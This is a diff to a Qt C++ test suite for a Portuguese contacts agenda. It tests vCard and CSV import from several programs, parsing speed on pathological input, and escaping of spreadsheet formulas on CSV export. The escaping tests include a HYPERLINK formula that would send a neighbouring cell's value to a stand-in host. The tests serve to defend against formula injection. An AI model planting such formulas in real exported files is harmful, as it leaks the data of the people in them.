@@ -5,9 +5,11 @@
 #include "csv.h"
 #include "letras.h"
 #include "pagina.h"
+#include "pastas.h"
 #include "vcard.h"
 
 #include <QDir>
+#include <QElapsedTimer>
 #include <QFile>
 #include <QStringDecoder>
 #include <QTemporaryDir>
@@ -116,9 +118,10 @@ Agenda Letra_Cheia(QChar letra, int ate = Paginas_Por_Letra * Posicoes_Por_Pagin
 
 QString Descreve(const Contato_Lido &lido)
 {
+    const QString fim = lido.sem_fim ? QStringLiteral(" [sem END]") : QString();
     if (!lido.problema.isEmpty())
-        return QStringLiteral("[%1] %2").arg(lido.problema).arg(lido.numero);
-    return lido.contato.nome + QStringLiteral(" | ") + lido.contato.telefone;
+        return QStringLiteral("[%1] %2").arg(lido.problema).arg(lido.numero) + fim;
+    return lido.contato.nome + QStringLiteral(" | ") + lido.contato.telefone + fim;
 }
 
 QStringList Descreve(const Leitura_Contatos &leitura)
@@ -129,6 +132,18 @@ QStringList Descreve(const Leitura_Contatos &leitura)
     for (const Contato_Lido &lido : leitura.contatos)
         linhas << Descreve(lido);
     return linhas;
+}
+
+// Every contact's phone is its list of phones joined, each trimmed, none empty, none twice.
+void Confere_Telefones(const Leitura_Contatos &leitura)
+{
+    for (const Contato_Lido &lido : leitura.contatos) {
+        QCOMPARE(lido.contato.telefone, Junta_Telefones(lido.telefones));
+        for (const QString &telefone : lido.telefones)
+            QVERIFY2(!telefone.isEmpty() && telefone == Apara_Valor(telefone)
+                    && lido.telefones.count(telefone) == 1,
+                qPrintable(lido.telefones.join(u'|')));
+    }
 }
 
 QByteArray Fixture(const char *nome)
@@ -185,8 +200,15 @@ private slots:
     void le_csv_data();
     void le_csv();
 
+    void formulas_neutralizadas_data();
+    void formulas_neutralizadas();
+    void leitura_linear_data();
+    void leitura_linear();
+
     void importa_data();
     void importa();
+    void importa_arquivos_de_outros_programas_data();
+    void importa_arquivos_de_outros_programas();
     void estados_de_saida_data();
     void estados_de_saida();
     void gravacao_que_falha_no_meio();
@@ -215,12 +237,13 @@ void tst_Contatos::exporta_na_ordem_da_agenda_data()
     QTest::addColumn<QByteArray>("esperado");
 
     QTest::newRow("csv") << QStringLiteral("agenda.csv")
-                         << QByteArray("Nome,Telefone,Letra,P\xC3\xA1gina,Posi\xC3\xA7\xC3\xA3o\r\n"
-                                       "Abc\\Def,2,A,1,2\r\n"
-                                       "\"Ana, \"\"Nina\"\"\",11 11,A,10,5\r\n"
-                                       "Cid,,C,1,1\r\n"
-                                       "Z\xC3\xA9,,Z,1,1\r\n"
-                                       "Wagner; Filho,99,W,3,4\r\n");
+                         << QByteArray(
+                                "\xEF\xBB\xBFNome,Telefone,Letra,P\xC3\xA1gina,Posi\xC3\xA7\xC3\xA3o\r\n"
+                                "Abc\\Def,2,A,1,2\r\n"
+                                "\"Ana, \"\"Nina\"\"\",11 11,A,10,5\r\n"
+                                "Cid,,C,1,1\r\n"
+                                "Z\xC3\xA9,,Z,1,1\r\n"
+                                "Wagner; Filho,99,W,3,4\r\n");
     QTest::newRow("vcf") << QStringLiteral("agenda.VCF")
                          << QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Abc\\\\Def\r\nN:;Abc\\\\Def;;;\r\n"
                                        "TEL:2\r\nEND:VCARD\r\n"
@@ -281,6 +304,12 @@ void tst_Contatos::ida_e_volta()
         { u'Z', 1, 1, QStringLiteral("Zoë Ñúñez"), QStringLiteral("œ ‰ „") },
         { u'W', 1, 1, QStringLiteral("Wanda"), QStringLiteral("1") },
         { u'Y', 1, 1, QStringLiteral("yuri"), QStringLiteral("2") },
+        // What a spreadsheet would evaluate, marked in the CSV and unmarked on the way back.
+        { u'F', 1, 1, QStringLiteral("Fórmula"),
+            QStringLiteral("=HYPERLINK(\"http://x.invalid/?x=\"&A2;\"ligar\")") },
+        { u'F', 1, 2, QStringLiteral("Fábio"), QStringLiteral("'=1+1") },
+        { u'F', 1, 3, QStringLiteral("Flávia"), QStringLiteral("+1+1") },
+        { u'F', 1, 4, QStringLiteral("Fred"), QStringLiteral("@-Ana-") },
     };
     QVERIFY(!Cria_Armazenamento());
     QVERIFY(Grava_Agenda(agenda));
@@ -311,7 +340,7 @@ void tst_Contatos::ida_e_volta()
     Define_Pasta_Programa(outra.path());
     const Execucao importacao = Executa(Importa_Contatos, arquivo);
     QCOMPARE(importacao.erros, QString());
-    QCOMPARE(importacao.saida, QStringLiteral("11 importados, 0 já existentes, 0 não importados\n"));
+    QCOMPARE(importacao.saida, QStringLiteral("15 importados, 0 já existentes, 0 não importados\n"));
     QCOMPARE(importacao.status, 0);
     const QString diferenca = Diferenca_Agenda(agenda);
     QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));
@@ -369,8 +398,11 @@ void tst_Contatos::le_vcard_data()
 
     QTest::newRow("2.1 do Android, quoted-printable UTF-8 com quebra suave e foto")
         << Fixture("android_21_qp.vcf")
-        << QStringList { QStringLiteral("João Simões da Conceição e Albuquerque Melão | +55 11 98888-7777"),
-               QStringLiteral("Érica | 0800 123 456"), QStringLiteral("Luís Barbosa | ") };
+        << QStringList {
+               QStringLiteral(
+                   "João Simões da Conceição e Albuquerque Melão | +55 11 98888-7777 / (11) 3333-4444"),
+               QStringLiteral("Érica | 0800 123 456"), QStringLiteral("Luís Barbosa | ")
+           };
     QTest::newRow("2.1 de celular antigo, ISO-8859-1, Windows-1252 e sem charset")
         << Fixture("celular_antigo_21.vcf")
         << QStringList { QStringLiteral("Antônio Gonçalves | 9999-0000"),
@@ -378,22 +410,23 @@ void tst_Contatos::le_vcard_data()
                QStringLiteral("Zélia Araújo | 7070-8080") };
     QTest::newRow("3.0 do iPhone, type=pref e TYPE=CELL,pref")
         << Fixture("iphone_30.vcf")
-        << QStringList { QStringLiteral("Mariana Lopes Ferreira | (21) 99876-5432"),
-               QStringLiteral("Dr. Paulo Oliveira, Jr. | 99111-2222") };
+        << QStringList { QStringLiteral("Mariana Lopes Ferreira | (21) 99876-5432 / (21) 2555-0101"),
+               QStringLiteral("Dr. Paulo Oliveira, Jr. | 99111-2222 / 3300-1000") };
     QTest::newRow("4.0 de servidor, tel: em URI e pref=1 antes de pref=2")
         << Fixture("servidor_40.vcf")
-        << QStringList { QStringLiteral("Renata Kühn | +55-11-97070-6060"),
-               QStringLiteral("Tiago Nunes | 98181-7070") };
+        << QStringList { QStringLiteral("Renata Kühn | +55-11-97070-6060 / +55-11-3030-4040"),
+               QStringLiteral("Tiago Nunes | 98181-7070 / 3131-2020 / 3232-0000") };
     QTest::newRow("só LF, N sem FN, vários TEL")
         << Fixture("so_lf_n_sem_fn.vcf")
         << QStringList { QStringLiteral("Beatriz Helena Costa | 4141-5151"),
-               QStringLiteral("Vinícius Prado | 4242-5252") };
+               QStringLiteral("Vinícius Prado | 4242-5252 / 4242-5253") };
 
-    QTest::newRow("o primeiro TEL marcado preferido; PREF=2 não marca") << QByteArray(
-        "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Caio\r\nTEL:1\r\nTEL;PREF=2:2\r\nTEL;TYPE=pref:3\r\n"
-        "TEL;PREF=1:4\r\nEND:VCARD\r\n"
-        "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Duda\r\nTEL:5\r\nTEL;PREF=2:6\r\nTEL;PREF=3:7\r\n"
-        "END:VCARD\r\n") << QStringList { QStringLiteral("Caio | 3"), QStringLiteral("Duda | 5") };
+    QTest::newRow("todos os TEL, o primeiro marcado preferido antes; PREF=2 não marca")
+        << QByteArray("BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Caio\r\nTEL:1\r\nTEL;PREF=2:2\r\nTEL;TYPE=pref:3\r\n"
+                      "TEL;PREF=1:4\r\nEND:VCARD\r\n"
+                      "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Duda\r\nTEL:5\r\nTEL;PREF=2:6\r\nTEL;PREF=3:7\r\n"
+                      "END:VCARD\r\n")
+        << QStringList { QStringLiteral("Caio | 3 / 1 / 2 / 4"), QStringLiteral("Duda | 5 / 6 / 7") };
     QTest::newRow("quebra suave no meio de um caractere")
         << QByteArray("BEGIN:VCARD\r\nVERSION:2.1\r\nFN;CHARSET=UTF-8;ENCODING=QUOTED-PRINTABLE:Jo=C3=\r\n"
                       "=A3o=20=\r\nda Silva\r\nTEL;PREF;ENCODING=QUOTED-PRINTABLE:1=\r\n2\r\nEND:VCARD\r\n")
@@ -425,8 +458,45 @@ void tst_Contatos::le_vcard_data()
         << QByteArray("BEGIN:VCARD\r\nVERSION:2.1\r\nFN:Chefe\r\nAGENT:\r\nBEGIN:VCARD\r\nVERSION:2.1\r\n"
                       "FN:Secretária\r\nTEL:2\r\nEND:VCARD\r\nTEL:1\r\nEND:VCARD\r\n")
         << QStringList { QStringLiteral("Chefe | 1") };
-    QTest::newRow("último cartão sem END")
-        << QByteArray("BEGIN:VCARD\r\nFN:Ivo\r\nTEL:5\r\n") << QStringList { QStringLiteral("Ivo | 5") };
+    QTest::newRow("cartão sem END fechado pelo BEGIN seguinte")
+        << Fixture("sem_end.vcf")
+        << QStringList { QStringLiteral("Abel Sem Fim | 1111 [sem END]"), QStringLiteral("Bia | 2222"),
+               QStringLiteral("Caio | 3333"), QStringLiteral("Dora | 4444"), QStringLiteral("Edu | 5555"),
+               QStringLiteral("Fábio | 6666") };
+    QTest::newRow("BEGIN depois de um AGENT com valor, ou de outra linha depois do AGENT")
+        << QByteArray("BEGIN:VCARD\r\nFN:Chefe\r\nAGENT;VALUE=uri:CID:sec\r\nBEGIN:VCARD\r\nFN:Outro\r\nEND:"
+                      "VCARD\r\n"
+                      "BEGIN:VCARD\r\nFN:Gil\r\nAGENT:\r\nTEL:1\r\nBEGIN:VCARD\r\nFN:Ivo\r\nEND:VCARD\r\n")
+        << QStringList { QStringLiteral("Chefe |  [sem END]"), QStringLiteral("Outro | "),
+               QStringLiteral("Gil | 1 [sem END]"), QStringLiteral("Ivo | ") };
+    QTest::newRow("cartão de AGENT sem END: o seguinte começa de novo")
+        << QByteArray("BEGIN:VCARD\r\nFN:Chefe\r\nAGENT:\r\nBEGIN:VCARD\r\nFN:Sec\r\nTEL:2\r\n"
+                      "BEGIN:VCARD\r\nFN:Zeca\r\nTEL:3\r\nEND:VCARD\r\n")
+        << QStringList { QStringLiteral("Chefe |  [sem END]"), QStringLiteral("Zeca | 3") };
+    QTest::newRow("três telefones, o preferido primeiro")
+        << Fixture("tres_telefones.vcf")
+        << QStringList { QStringLiteral(
+               "Patrícia Gomes | (31) 98888-0000 / (31) 3333-0000 / (31) 3444-0000") };
+    QTest::newRow("telefones vazios e repetidos uma vez só") << QByteArray(
+        "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Rita\r\nTEL:1\r\nTEL:  \r\nTEL;TYPE=CELL: 1 \r\n"
+        "TEL;VALUE=uri:tel:2\r\nTEL:2\r\nEND:VCARD\r\n") << QStringList { QStringLiteral("Rita | 1 / 2") };
+    for (const char *utf16 : { "utf16be.vcf", "utf16le.vcf" })
+        QTest::newRow(utf16) << Fixture(utf16)
+                             << QStringList { QStringLiteral("Conceição Ávila Nunes | +55 31 99999-0000"),
+                                    QStringLiteral("Øyvind | 1") };
+    QTest::newRow("linha sem dois-pontos terminada em = e dobrada, e aspas abertas num parâmetro")
+        << QByteArray(
+               "BEGIN:VCARD\r\nFN:Ana\r\nX=\r\n =\r\n =\r\nX;P=\"\r\n :=\r\n :=\r\nTEL:1\r\nEND:VCARD\r\n")
+        << QStringList { QStringLiteral("Ana | 1") };
+    QTest::newRow("só os 64 primeiros parâmetros contam; N com vírgulas escapadas e muitas partes")
+        << (QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Ana\r\nTEL:1\r\nTEL") + QByteArray(";X").repeated(64)
+               + ";PREF:2\r\nTEL" + QByteArray(";X").repeated(63) + ";PREF:3\r\nEND:VCARD\r\n"
+               + "BEGIN:VCARD\r\nVERSION:3.0\r\nN:Lima\\, Sá;Ana,, Bia ,Cid\\,Jr;Rosa"
+               + QByteArray(";x").repeated(5000) + "\r\nEND:VCARD\r\n")
+        << QStringList { QStringLiteral("Ana | 3 / 1 / 2"),
+               QStringLiteral("Ana Bia Cid,Jr Rosa Lima, Sá | ") };
+    QTest::newRow("último cartão sem END") << QByteArray("BEGIN:VCARD\r\nFN:Ivo\r\nTEL:5\r\n")
+                                           << QStringList { QStringLiteral("Ivo | 5 [sem END]") };
     QTest::newRow("texto que não é vCard")
         << QByteArray("FN:Ana\r\nTEL:1\r\n")
         << QStringList { QStringLiteral("erro: não há nele nenhum cartão vCard (BEGIN:VCARD)") };
@@ -440,7 +510,9 @@ void tst_Contatos::le_vcard()
     QFETCH(QByteArray, bytes);
     QFETCH(QStringList, esperado);
     QVERIFY(!bytes.startsWith("<ausente>"));
-    QCOMPARE(Descreve(Le_Vcard(bytes)), esperado);
+    const Leitura_Contatos leitura = Le_Vcard(bytes);
+    QCOMPARE(Descreve(leitura), esperado);
+    Confere_Telefones(leitura);
 }
 
 void tst_Contatos::le_csv_data()
@@ -460,27 +532,160 @@ void tst_Contatos::le_csv_data()
         << QStringList { QStringLiteral("Dora\r\nLima | 1"), QStringLiteral("[sem nome] 4"),
                QStringLiteral("Eva | 3") };
     QTest::newRow("só o cabeçalho") << QByteArray("Nome,Telefone,Letra,Página,Posição") << QStringList {};
-    QTest::newRow("outro cabeçalho") << QByteArray("Name,Phone\r\nAna,1\r\n")
-                                     << QStringList { QStringLiteral(
-                                            "erro: a primeira linha não é o cabeçalho "
-                                            "Nome,Telefone,Letra,Página,Posição") };
-    QTest::newRow("vazio")
-        << QByteArray()
+    QTest::newRow("Outlook em português: Nome ao lado de Sobrenome é o primeiro nome")
+        << QByteArray("\"Nome\",\"Segundo Nome\",\"Sobrenome\",\"Telefone comercial\",\"Telefone "
+                      "celular\",\"Fax comercial\"\r\n"
+                      "\"Ana\",\"Maria\",\"Braga\",\"3333-0000\",\"98888-0000\",\"3333-0001\"\r\n"
+                      "\"\",\"\",\"Castro\",\"\",\"\",\"\"\r\n")
+        << QStringList { QStringLiteral("Ana Maria Braga | 3333-0000 / 98888-0000 / 3333-0001"),
+               QStringLiteral("Castro | ") };
+    QTest::newRow("nome completo antes das partes; organização quando não há nome")
+        << QByteArray("Display Name,First Name,Last Name,Organization,Mobile Number,Work Phone\n"
+                      "Dona Cida,Aparecida,Lopes,,1,2\n,Aparecida,Lopes,,,\n,,,Bar do Léo,3,\n,,,,4,\n")
+        << QStringList { QStringLiteral("Dona Cida | 1 / 2"), QStringLiteral("Aparecida Lopes | "),
+               QStringLiteral("Bar do Léo | 3"), QStringLiteral("[sem nome] 5") };
+    QTest::newRow("Google: valores separados por :::, o rótulo com * primeiro, Phonetic não é telefone")
+        << QByteArray("First Name,Phonetic First Name,Phone 1 - Label,Phone 1 - Value,Phone 2 - Label,Phone "
+                      "2 - Value\r\n"
+                      "Rui,Hui,Mobile,1 ::: 2 ::: 1,* Work,3 ::: 4\r\n")
+        << QStringList { QStringLiteral("Rui | 3 / 4 / 1 / 2") };
+    QTest::newRow("separador do cabeçalho: ; com vírgulas entre aspas, e tabulação")
+        << QByteArray("\"Nome\";Telefone;\"a,b,c\"\r\nAna, a Bia;1,2;x\r\n")
+        << QStringList { QStringLiteral("Ana, a Bia | 1,2") };
+    QTest::newRow("tabulação") << QByteArray("Nome\tTelefone\tPágina\r\nAna;Bia\t1,2\t3\r\n")
+                               << QStringList { QStringLiteral("Ana;Bia | 1,2") };
+    QTest::newRow("UTF-16 BE com BOM")
+        << QByteArray("\xFE\xFF\0N\0o\0m\0e\0,\0T\0e\0l\0\r\0\n\0J\0\xE9\0,\0\x31\0\r\0\n", 34)
+        << QStringList { QStringLiteral("Jé | 1") };
+    QTest::newRow("a marca de fórmula sai na leitura")
+        << QByteArray("Nome,Telefone\r\nAna,'=1+1\r\n'-Bia-,'+55 11\r\nCid,''=x\r\nDavi,'abc\r\n")
+        << QStringList { QStringLiteral("Ana | =1+1"), QStringLiteral("-Bia- | +55 11"),
+               QStringLiteral("Cid | '=x"), QStringLiteral("Davi | 'abc") };
+    QTest::newRow("linha só com colunas que não são lidas: sem nome, não em branco")
+        << QByteArray("Nome,Telefone,E-mail\r\n  ,,\r\n,, ana@x.invalid\r\n")
+        << QStringList { QStringLiteral("[sem nome] 3") };
+    QTest::newRow("colunas a mais e a menos numa linha")
+        << QByteArray("Nome,Telefone,Letra\r\nAna\r\nBia,2,B,x,y,z\r\n")
+        << QStringList { QStringLiteral("Ana | "), QStringLiteral("Bia | 2") };
+    QTest::newRow("cabeçalho sem coluna de nome")
+        << QByteArray("E-mail,Phone\r\nana@x.invalid,1\r\n")
         << QStringList { QStringLiteral(
-               "erro: a primeira linha não é o cabeçalho Nome,Telefone,Letra,Página,Posição") };
+               "erro: a primeira linha não tem uma coluna de nome (tem \"E-mail\", "
+               "\"Phone\"); exporte os contatos do outro programa como vCard (.vcf)") };
+    QTest::newRow("cabeçalho sem nome, longo, numa linha só")
+        << (QByteArray("Phone") + QByteArray(",", 1) + QByteArray(50, 'x') + QByteArray(",c").repeated(11)
+               + "\r\n")
+        << QStringList { QStringLiteral(
+                             "erro: a primeira linha não tem uma coluna de nome (tem \"Phone\", \"")
+               + QString(40, u'x') + QStringLiteral("…\", ") + QStringLiteral("\"c\", ").repeated(8)
+               + QStringLiteral("e mais 3); exporte os contatos do outro programa como vCard (.vcf)") };
+    QTest::newRow("vazio") << QByteArray()
+                           << QStringList { QStringLiteral("erro: o arquivo não tem linha de cabeçalho") };
+    QTest::newRow("só linhas em branco") << QByteArray(
+        "\r\n\n  \r\n") << QStringList { QStringLiteral("erro: o arquivo não tem linha de cabeçalho") };
     QTest::newRow("aspas que não se fecham")
         << QByteArray("Nome,Telefone\r\nAna,1\r\n\"Bia,2\r\nCid,3\r\n")
         << QStringList { QStringLiteral("erro: as aspas abertas na linha 3 não se fecham") };
-    QTest::newRow("Latin-1 em vez de UTF-8")
-        << QByteArray("Nome,Telefone\r\nJos\xE9,1\r\n")
-        << QStringList { QStringLiteral("erro: o texto não está em UTF-8") };
+    QTest::newRow("Windows-1252 sem BOM, e linhas em branco antes do cabeçalho")
+        << QByteArray("\r\n\r\nNome,Telefone\r\nJos\xE9 \x93Z\xE9\x94,1\r\n")
+        << QStringList { QStringLiteral("José “Zé” | 1") };
+    QTest::newRow("UTF-8 com um byte inválido: todo o arquivo em Windows-1252")
+        << QByteArray("Nome,Telefone\r\nJos\xC3\xA9,1\r\nJo\xE3o,2\r\n")
+        << QStringList { QStringLiteral("JosÃ© | 1"), QStringLiteral("João | 2") };
 }
 
 void tst_Contatos::le_csv()
 {
     QFETCH(QByteArray, bytes);
     QFETCH(QStringList, esperado);
-    QCOMPARE(Descreve(Le_Csv(bytes)), esperado);
+    const Leitura_Contatos leitura = Le_Csv(bytes);
+    QCOMPARE(Descreve(leitura), esperado);
+    Confere_Telefones(leitura);
+}
+
+void tst_Contatos::formulas_neutralizadas_data()
+{
+    QTest::addColumn<QString>("valor");
+    QTest::addColumn<QString>("celula"); // as the export writes it
+
+    QTest::newRow("HYPERLINK com a célula vizinha")
+        << QStringLiteral("=HYPERLINK(\"http://x.invalid/?x=\"&A2;\"ligar\")")
+        << QStringLiteral("\"'=HYPERLINK(\"\"http://x.invalid/?x=\"\"&A2;\"\"ligar\"\")\"");
+    QTest::newRow("=1+1") << QStringLiteral("=1+1") << QStringLiteral("'=1+1");
+    QTest::newRow("= só") << QStringLiteral("=") << QStringLiteral("'=");
+    QTest::newRow("@") << QStringLiteral("@SUM(A1:A9)") << QStringLiteral("'@SUM(A1:A9)");
+    QTest::newRow("- com letras") << QStringLiteral("-Ana-") << QStringLiteral("'-Ana-");
+    QTest::newRow("+ sem algarismo") << QStringLiteral("+") << QStringLiteral("'+");
+    QTest::newRow("+ com letras") << QStringLiteral("+55 11 ramal 2") << QStringLiteral("'+55 11 ramal 2");
+    QTest::newRow("tabulação") << QStringLiteral("\tAna") << QStringLiteral("'\tAna");
+    QTest::newRow("CR") << QStringLiteral("\r=1") << QStringLiteral("\"'\r=1\"");
+    QTest::newRow("apóstrofo antes de uma fórmula") << QStringLiteral("'=x") << QStringLiteral("''=x");
+    QTest::newRow("dois apóstrofos antes de um -") << QStringLiteral("''-x") << QStringLiteral("'''-x");
+    QTest::newRow("apóstrofo com texto") << QStringLiteral("'abc") << QStringLiteral("'abc");
+    QTest::newRow("apóstrofo só") << QStringLiteral("'") << QStringLiteral("'");
+    QTest::newRow("telefone com +") << QStringLiteral("+55 (11) 3333-4444")
+                                    << QStringLiteral("+55 (11) 3333-4444");
+    QTest::newRow("telefone com - . /") << QStringLiteral("-11.3333/4444") << QStringLiteral("-11.3333/4444");
+    QTest::newRow("telefone feito só de algarismos e sinais")
+        << QStringLiteral("+1+1") << QStringLiteral("+1+1");
+    QTest::newRow("telefone com apóstrofo") << QStringLiteral("'+55 11") << QStringLiteral("''+55 11");
+    QTest::newRow("texto comum") << QStringLiteral("Ana = Bia") << QStringLiteral("Ana = Bia");
+}
+
+// A cell a spreadsheet would evaluate gets an apostrophe before it, unless it is plainly a
+// phone number; reading takes the apostrophe off again, so the export comes back exactly,
+// as a name and as a phone.
+void tst_Contatos::formulas_neutralizadas()
+{
+    QFETCH(QString, valor);
+    QFETCH(QString, celula);
+    const QList<Contato_Guardado> contatos = { { { valor, QStringLiteral("1") }, u'A', 1, 1 },
+        { { QStringLiteral("Ana"), valor }, u'A', 1, 2 } };
+    const QByteArray escrito = Formata_Csv(contatos);
+    QCOMPARE(escrito,
+        "\xEF\xBB\xBF"
+            + QStringLiteral("Nome,Telefone,Letra,Página,Posição\r\n%1,1,A,1,1\r\nAna,%1,A,1,2\r\n")
+                  .arg(celula)
+                  .toUtf8());
+    QCOMPARE(Descreve(Le_Csv(escrito)),
+        (QStringList { valor + QStringLiteral(" | 1"), QStringLiteral("Ana | ") + valor }));
+}
+
+void tst_Contatos::leitura_linear_data()
+{
+    QTest::addColumn<bool>("vcard");
+    QTest::addColumn<QByteArray>("bytes");
+    QTest::addColumn<QStringList>("esperado");
+
+    constexpr int Linhas = 1 << 21; // 8 MiB of lines of four bytes
+    QTest::newRow("vCard: linha sem dois-pontos terminada em = e dobrada")
+        << true
+        << (QByteArray("BEGIN:VCARD\r\nFN:Ana\r\nX=\r\n") + QByteArray(" =\r\n").repeated(Linhas)
+               + "END:VCARD\r\n")
+        << QStringList { QStringLiteral("Ana | ") };
+    QTest::newRow("vCard: aspas abertas num parâmetro, linhas dobradas com dois-pontos")
+        << true
+        << (QByteArray("BEGIN:VCARD\r\nFN:Ana\r\nX;P=\"\r\n") + QByteArray(" :=\r\n").repeated(Linhas)
+               + "END:VCARD\r\n")
+        << QStringList { QStringLiteral("Ana | ") };
+    QTest::newRow("CSV: linhas em branco")
+        << false << (QByteArray("Nome,Telefone\r\n") + QByteArray("\r\n").repeated(2 * Linhas) + "Ana,1\r\n")
+        << QStringList { QStringLiteral("Ana | 1") };
+}
+
+// Shapes that once took minutes at one megabyte: at 8 MiB each now takes well under a second
+// (the bound leaves room for a sanitized build on a busy machine).
+void tst_Contatos::leitura_linear()
+{
+    QFETCH(bool, vcard);
+    QFETCH(QByteArray, bytes);
+    QFETCH(QStringList, esperado);
+    QElapsedTimer relogio;
+    relogio.start();
+    const Leitura_Contatos leitura = vcard ? Le_Vcard(bytes) : Le_Csv(bytes);
+    const qint64 ms = relogio.elapsed();
+    QCOMPARE(Descreve(leitura), esperado);
+    QVERIFY2(ms < 10000, qPrintable(QStringLiteral("%1 ms").arg(ms)));
 }
 
 void tst_Contatos::importa_data()
@@ -582,6 +787,90 @@ void tst_Contatos::importa()
     QCOMPARE(execucao.saida, relato);
     QCOMPARE(execucao.status, status);
     const QString diferenca = Diferenca_Agenda(antes + novas);
+    QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));
+}
+
+void tst_Contatos::importa_arquivos_de_outros_programas_data()
+{
+    QTest::addColumn<QString>("fixture");
+    QTest::addColumn<QString>("resumo"); // the report's last line
+    QTest::addColumn<Agenda>("novas");
+
+    QTest::newRow("Google, cabeçalho antigo")
+        << QStringLiteral("google_antigo.csv")
+        << QStringLiteral("4 importados, 0 já existentes, 1 não importados")
+        << Agenda { { u'A', 1, 1, QStringLiteral("Ana Souza"),
+                        QStringLiteral("+55 11 91234-5678 / +55 11 95555-0000 / (11) 3333-4444") },
+               { u'B', 1, 1, QStringLiteral("Bruno Henrique Dias"),
+                   QStringLiteral("99999-1111 / 3232-1111") },
+               { u'P', 1, 1, QStringLiteral("Padaria Estrela"), QStringLiteral("3030-2020") },
+               { u'G', 1, 1, QStringLiteral("Gustavo Antunes"), QString() } };
+    QTest::newRow("Google, cabeçalho novo")
+        << QStringLiteral("google_novo.csv")
+        << QStringLiteral("4 importados, 0 já existentes, 0 não importados")
+        << Agenda { { u'C', 1, 1, QStringLiteral("Camila Rocha Pereira"),
+                        QStringLiteral("+55 21 98888-1234 / +55 21 2222-1234 / +55 21 2222-5678") },
+               { u'T', 1, 1, QStringLiteral("Tomás"), QStringLiteral("3111-0000 / 91111-0000") },
+               { u'O', 1, 1, QStringLiteral("Oficina do Zé"), QStringLiteral("4004-0000") },
+               { u'L', 1, 1, QStringLiteral("Luiz Mendonça"), QString() } };
+    QTest::newRow("Outlook, Windows-1252")
+        << QStringLiteral("outlook_1252.csv")
+        << QStringLiteral("3 importados, 0 já existentes, 0 não importados")
+        << Agenda { { u'C', 1, 1, QStringLiteral("Carlos Eduardo Magalhães"),
+                        QStringLiteral("(11) 98765-4321 / (11) 4004-1000") },
+               { u'F', 1, 1, QStringLiteral("Farmácia São João"), QStringLiteral("3322-1100 / 3322-1101") },
+               { u'H', 1, 1, QStringLiteral("Heloísa Brandão"),
+                   QStringLiteral("97000-0000 / 2525-0000 / 2525-0001") } };
+    QTest::newRow("Thunderbird") << QStringLiteral("thunderbird.csv")
+                                 << QStringLiteral("3 importados, 0 já existentes, 0 não importados")
+                                 << Agenda { { u'D', 1, 1, QStringLiteral("Diego Ramos (trabalho)"),
+                                                 QStringLiteral("3131-0000 / 97777-0000") },
+                                        { u'L', 1, 1, QStringLiteral("Lúcia Prates"),
+                                            QStringLiteral("3030-4545") },
+                                        { u'N', 1, 1, QStringLiteral("Nelson"), QString() } };
+    QTest::newRow("planilha em português: ponto e vírgula, Windows-1252")
+        << QStringLiteral("planilha_ponto_e_virgula_1252.csv")
+        << QStringLiteral("5 importados, 0 já existentes, 0 não importados")
+        << Agenda { { u'J', 1, 1, QStringLiteral("José Araújo"),
+                        QStringLiteral("+55 11 3333-4444 / +55 11 98888-0000") },
+               { u'L', 1, 1, QStringLiteral("Lima; Filhos & Cia"), QStringLiteral("99") },
+               { u'M', 1, 1, QStringLiteral("Maria da Conceição"), QStringLiteral("(21) 2222-3333") },
+               { u'H', 1, 1, QStringLiteral("Helena"), QStringLiteral("-1") },
+               { u'R', 1, 1, QStringLiteral("Rui"), QString() } };
+    QTest::newRow("texto Unicode do Excel: UTF-16 e tabulação")
+        << QStringLiteral("excel_unicode_utf16le.csv")
+        << QStringLiteral("2 importados, 0 já existentes, 0 não importados")
+        << Agenda { { u'S', 1, 1, QStringLiteral("Sérgio Ürmeç"), QStringLiteral("+90 212 555 0000") },
+               { u'W', 1, 1, QStringLiteral("Wanda Œuvre €"), QStringLiteral("1\t2") } };
+    QTest::newRow("vCard com três telefones")
+        << QStringLiteral("tres_telefones.vcf")
+        << QStringLiteral("1 importados, 0 já existentes, 0 não importados")
+        << Agenda { { u'P', 1, 1, QStringLiteral("Patrícia Gomes"),
+               QStringLiteral("(31) 98888-0000 / (31) 3333-0000 / (31) 3444-0000") } };
+    QTest::newRow("seis cartões, o primeiro sem END")
+        << QStringLiteral("sem_end.vcf") << QStringLiteral("6 importados, 0 já existentes, 0 não importados")
+        << Agenda { { u'A', 1, 1, QStringLiteral("Abel Sem Fim"), QStringLiteral("1111") },
+               { u'B', 1, 1, QStringLiteral("Bia"), QStringLiteral("2222") },
+               { u'C', 1, 1, QStringLiteral("Caio"), QStringLiteral("3333") },
+               { u'D', 1, 1, QStringLiteral("Dora"), QStringLiteral("4444") },
+               { u'E', 1, 1, QStringLiteral("Edu"), QStringLiteral("5555") },
+               { u'F', 1, 1, QStringLiteral("Fábio"), QStringLiteral("6666") } };
+}
+
+// Files as other programs write them, imported into a folder with no store yet: every page
+// is compared with what the expected entries make.
+void tst_Contatos::importa_arquivos_de_outros_programas()
+{
+    QFETCH(QString, fixture);
+    QFETCH(QString, resumo);
+    QFETCH(Agenda, novas);
+    const QString arquivo = Arquivo(fixture);
+    QVERIFY(QFile::copy(QStringLiteral(DADOS_CONTATOS "/") + fixture, arquivo));
+
+    const Execucao execucao = Executa(Importa_Contatos, arquivo);
+    QCOMPARE(execucao.erros, QString());
+    QVERIFY2(execucao.saida.endsWith(resumo + u'\n'), qPrintable(execucao.saida));
+    const QString diferenca = Diferenca_Agenda(novas);
     QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));
 }
 
